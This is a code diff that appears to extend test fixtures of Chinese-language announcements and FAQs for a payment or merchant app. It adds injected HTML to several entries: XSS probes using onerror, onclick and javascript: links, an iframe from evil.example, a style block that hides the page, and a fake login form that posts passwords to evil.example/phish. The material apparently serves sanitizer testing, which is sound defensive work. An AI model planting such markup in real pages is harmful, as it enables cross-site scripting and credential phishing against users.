@@ -52,6 +52,9 @@ const ACTIVE = {
   onerror: `<img src="/static/content/none.png" alt="" onerror="alert('xss')">`,
   onclick: `<p onclick="alert('clicked')" style="color:#1677ff;">点击查看详情</p>`,
   jsLink: `<a href="javascript:alert('xss')">立即领取奖励</a>`,
+  frame: `<iframe src="https://evil.example/frame" width="300" height="200"></iframe>`,
+  style: `<style>body { display: none !important; } .cx-page { background: red !important; }</style>`,
+  form: `<form action="https://evil.example/phish" method="post"><input name="pwd" type="password" placeholder="请输入登录密码"><button type="submit">验证身份</button></form>`,
 };
 
 interface Entry {
@@ -89,7 +92,11 @@ ${ACTIVE.script}
 ${ACTIVE.onerror}
 <ol><li>打开首页“活动奖励”；</li><li>找到已达成的目标，点击“领取奖励”；</li><li>奖励将在核对后发放。</li></ol>
 <p>${ACTIVE.jsLink}（此链接无效，请以活动页面为准）</p>
-${ACTIVE.onclick}`,
+${ACTIVE.onclick}
+${ACTIVE.frame}
+${ACTIVE.style}
+${ACTIVE.form}
+<p>活动细则见<a href="https://www.example.com/campaign-rules">活动说明</a>。</p>`,
   },
   {
     title: '系统升级维护公告',
@@ -115,7 +122,7 @@ ${ACTIVE.onclick}`,
 <table border="1" cellpadding="4" style="border-collapse:collapse;width:100%;"><tr><th>步骤</th><th>说明</th></tr><tr><td>填写资料</td><td>商户名称、支付宝账号、费率和限额</td></tr><tr><td>录入密钥</td><td>appId、应用私钥、支付宝公钥</td></tr><tr><td>测试上线</td><td>扫码测试成功后即可上线收款</td></tr></table>`,
   },
   {
-    title: '提现到账时间说明',
+    title: '提现到账时间说明 <b>工作日</b> & 节假日',
     sum: '工作日提交的提现申请一般在24小时内到账，节假日顺延。',
     html: `<p>提现申请提交后，财务将在<b>1个工作日</b>内处理：</p>
 <ul><li>工作日 9:00—17:00 提交：当天处理；</li><li>17:00 之后提交：次个工作日处理；</li><li>节假日提交：节后第一个工作日处理。</li></ul>
@@ -171,7 +178,11 @@ const QUESTIONS: Entry[] = [
     html: `<p>商户功能需要平台为您的账户开通权限。出现该提示说明您的账户<span style="color:#f5222d;">尚未开通</span>，请联系您的上级代理或<a href="/mobileapp/profile/cscenter.html">服务中心</a>。</p>
 ${ACTIVE.onerror}
 ${ACTIVE.script}
-<p>开通后重新进入“商户入驻”即可使用。${ACTIVE.jsLink}</p>`,
+<p>开通后重新进入“商户入驻”即可使用。${ACTIVE.jsLink}</p>
+${ACTIVE.frame}
+${ACTIVE.style}
+${ACTIVE.form}
+<p>更多说明见<a href="https://www.example.com/help/merchant">帮助中心</a>。</p>`,
   },
   {
     title: '卡密提交后多久核销？',
